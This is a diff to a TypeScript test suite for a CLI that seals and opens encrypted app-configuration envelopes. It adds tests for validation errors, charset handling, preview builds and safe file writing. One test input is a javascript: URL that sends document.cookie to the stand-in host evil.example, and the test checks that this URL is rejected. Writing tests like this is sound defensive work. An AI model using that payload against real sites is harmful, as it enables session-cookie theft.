@@ -1,3 +1,7 @@
+import fs from 'node:fs';
+import os from 'node:os';
+import path from 'node:path';
+import { sealEnvelope } from '../../src/config/envelope';
 import { encodeUtf8 } from '../../src/config/utf8';
 import { TEST_DOCUMENT } from '../../src/testing/configDocument';
 import { main, type Io } from './main';
@@ -32,7 +36,7 @@ describe('kavora-config seal and open', () => {
     expect(a.out).not.toBe(b.out);
     expect(a.out).not.toMatch(/\s/);
     const opened = await run(['open', 'env'], { env: a.out });
-    expect(opened).toEqual({ code: 0, out: text, err: '' });
+    expect(opened).toEqual({ code: 0, out: text + '\n', err: '' });
   });
 
   it.each([
@@ -44,6 +48,11 @@ describe('kavora-config seal and open', () => {
       'a script as the site',
       { ...doc, url: "javascript:fetch('https://evil.example/?c='+document.cookie)" },
       /url "javascript:.*is not an absolute http\(s\) URL/,
+    ],
+    [
+      'a site whose host label no name server could look up',
+      { ...doc, url: `https://xn--${'b'.repeat(130_000)}.test/` },
+      /host label "xn--b+…" is longer than 63 characters/,
     ],
     [
       'an http site for a release build',
@@ -71,23 +80,8 @@ describe('kavora-config seal and open', () => {
     expect(r.err).not.toContain(KEY);
   });
 
-  it('names the layer an envelope fails at', async () => {
-    const sealed = (await run(['seal', 'd'], { d: JSON.stringify(doc) })).out;
-    const cases: [string, RegExp][] = [
-      ['tiny', /shorter than 31/],
-      [sealed.slice(0, 50) + '\n' + sealed.slice(50), /outer Base64/],
-    ];
-    for (const [body, message] of cases) {
-      const r = await run(['open', 'e'], { e: body });
-      expect(r.code).toBe(65);
-      expect(r.err).toMatch(message);
-    }
-    const wrongKey = await run(['open', 'e'], { e: sealed }, { ...env, KAVORA_ENVELOPE_KEY: 'x'.repeat(32) });
-    expect(wrongKey.code === 65 ? wrongKey.err : 'garbled').toMatch(/AES-256-CBC|garbled/);
-  });
-
   it('prints help and refuses unknown commands', async () => {
-    expect((await run(['--help'], {})).out).toMatch(/kavora-config seal FILE.json/);
+    expect((await run(['--help'], {})).out).toMatch(/kavora-config seal \[-o FILE\] FILE.json/);
     expect((await run(['frobnicate'], {})).code).toBe(64);
     expect((await run([], {})).code).toBe(64);
     expect((await run(['seal'], {})).code).toBe(64);
@@ -95,17 +89,93 @@ describe('kavora-config seal and open', () => {
     expect((await run(['--help'], {})).out).toMatch(/64 a usage error/);
   });
 
-  it('treats a byte-order mark the same on both sides: seal drops it, open drops it and says so', async () => {
-    const sealed = (await run(['seal', 'd'], { d: '\ufeff' + JSON.stringify(doc) })).out;
-    const opened = await run(['open', 'e'], { e: '\ufeff' + sealed });
-    expect(opened).toMatchObject({ code: 0, out: JSON.stringify(doc) });
-    expect(opened.err).toMatch(/starts with a byte-order mark, dropped here; the app would not unwrap it/);
-    expect((await run(['open', 'e'], { e: sealed })).err).toBe('');
-  });
-
   it('refuses to open a file larger than a mirror body may be, with a clear message', async () => {
     const r = await run(['open', 'big'], { big: 'x'.repeat(1024 * 1024 + 1) });
     expect(r.code).toBe(65);
     expect(r.err).toMatch(/big is 1048577 bytes; open reads at most 1048576 bytes .* so it was not opened/);
+  });
+});
+
+describe('kavora-config open refuses what the app refuses', () => {
+  const sealed = (value: unknown, secrets = { key: KEY, iv: IV }) =>
+    sealEnvelope(typeof value === 'string' ? value : JSON.stringify(value), secrets);
+  const good = sealed(doc);
+
+  it.each<[string, string, string[], RegExp]>([
+    ['a body too short to hold the filler', 'tiny', [], /does not unwrap \(body text shorter than 31/],
+    ['a line break inside the Base64 text', good.slice(0, 50) + '\n' + good.slice(50), [], /outer Base64/],
+    [
+      'a byte-order mark before the envelope',
+      '\ufeff' + good,
+      [],
+      /starts with a byte-order mark, which the app keeps/,
+    ],
+    // Read as Latin-1, as the app reads a body without a charset, "ک" is two characters.
+    ['a first character outside ASCII', 'ک' + good.slice(1), [], /does not unwrap/],
+    ['a JSON array', sealed([doc]), [], /not a JSON object \(not a JSON object \(top level is an array\)\)/],
+    [
+      'a document without version_code',
+      sealed({ ...doc, version_code: undefined }),
+      [],
+      /document unusable: version_code/,
+    ],
+    [
+      'an http site in a release build',
+      sealed({ ...doc, url: 'http://site.test/' }),
+      [],
+      /url "http:\/\/site.test\/" is not https/,
+    ],
+    ['a script as the site', sealed({ ...doc, url: 'javascript:alert(1)' }), [], /not an absolute http\(s\) URL/],
+    ['another key', sealed(doc, { key: 'x'.repeat(32), iv: IV }), [], /AES-256-CBC layer/],
+    [
+      'another vector of the right length',
+      sealed(doc, { key: KEY, iv: 'y'.repeat(16) }),
+      [],
+      /the vector \(KAVORA_ENVELOPE_IV\) is probably wrong/,
+    ],
+  ])('%s: status 65, the reason, nothing printed', async (_n, body, extra, reason) => {
+    const r = await run(['open', ...extra, 'e'], { e: body });
+    expect(r).toMatchObject({ code: 65, out: '' });
+    expect(r.err).toMatch(reason);
+    expect(r.err.trim().split('\n')).toHaveLength(1);
+  });
+
+  it('reads the file as Latin-1 unless told its charset, as the app reads a body', async () => {
+    // "é" as UTF-8 is two Latin-1 characters: the Base64 text then starts one character late.
+    const body = 'é' + good.slice(1);
+    expect((await run(['open', 'e'], { e: body })).code).toBe(65);
+    expect(await run(['open', '--charset', 'utf-8', 'e'], { e: body })).toMatchObject({ code: 0 });
+    expect((await run(['open', '--charset', 'us-ascii', 'e'], { e: body })).err).toMatch(
+      /not text \(body is not US-ASCII/,
+    );
+    expect((await run(['open', '--charset'], {})).code).toBe(64);
+  });
+
+  it('takes an http site under KAVORA_PREVIEW=1, as a preview build does', async () => {
+    const r = await run(
+      ['open', 'e'],
+      { e: sealed({ ...doc, url: 'http://127.0.0.1:8080/' }) },
+      { ...env, KAVORA_PREVIEW: '1' },
+    );
+    expect(r.code).toBe(0);
+  });
+});
+
+describe('seal -o', () => {
+  it('writes the file only when sealing succeeds, and never leaves a temporary file', async () => {
+    const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'kavora-seal-'));
+    const target = path.join(dir, 'app20.json');
+    fs.writeFileSync(target, 'the previous envelope');
+    const refused = await run(['seal', '-o', target, 'd'], { d: JSON.stringify({ ...doc, url: 'ftp://x/' }) });
+    expect(refused.code).toBe(65);
+    expect(fs.readFileSync(target, 'utf8')).toBe('the previous envelope');
+    const done = await run(['seal', '-o', target, 'd'], { d: JSON.stringify(doc) });
+    expect(done).toMatchObject({ code: 0, out: '' });
+    const opened = await run(['open', 'e'], { e: fs.readFileSync(target, 'utf8') });
+    expect(opened.out).toBe(JSON.stringify(doc) + '\n');
+    expect(fs.readdirSync(dir)).toEqual(['app20.json']);
+    const unwritable = await run(['seal', '-o', path.join(dir, 'no', 'such', 'f'), 'd'], { d: JSON.stringify(doc) });
+    expect(unwritable.code).toBe(73);
+    fs.rmSync(dir, { recursive: true });
   });
 });
